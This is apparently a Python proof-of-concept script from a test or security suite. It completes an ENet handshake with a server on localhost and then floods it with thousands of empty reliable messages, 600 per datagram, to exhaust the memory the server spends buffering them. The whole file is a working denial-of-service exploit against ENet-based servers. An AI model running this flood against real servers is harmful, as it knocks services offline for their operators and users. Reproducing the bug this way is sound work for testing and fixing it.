#!/usr/bin/env python3
"""Completes one ENet handshake with the server on 127.0.0.1:PORT, sends one empty
reliable message, and half a second later COUNT more as fast as it can, 600 to a
datagram: each costs the server far more to keep than the nothing ENet's limit on
waiting data counts for it. Nothing is ever sent again, so what the server did not take
in is lost.

Usage: empty_flood.py PORT COUNT
"""
import struct
import sys
import time

import enet_peer
import flood

PER_DATAGRAM = 600


def main():
    if len(sys.argv) != 3:
        sys.exit("usage: empty_flood.py PORT COUNT")
    port, count = int(sys.argv[1]), int(sys.argv[2])
    peer = enet_peer.connected(port, 0xE3E3)
    c = peer.connection
    for count in (1, count):
        for first in range(0, count, PER_DATAGRAM):
            commands = b""
            for _ in range(min(PER_DATAGRAM, count - first)):
                c.sequence += 1
                commands += struct.pack(">BBHH", flood.SEND_RELIABLE | flood.ACKNOWLEDGE, 0, c.sequence & 0xFFFF, 0)
            peer.sock.sendto(flood.header(c.peer_id, c.session) + commands, peer.target)
        time.sleep(0.5)
    peer.close()
    print("sent %d empty messages" % count)


if __name__ == "__main__":
    main()
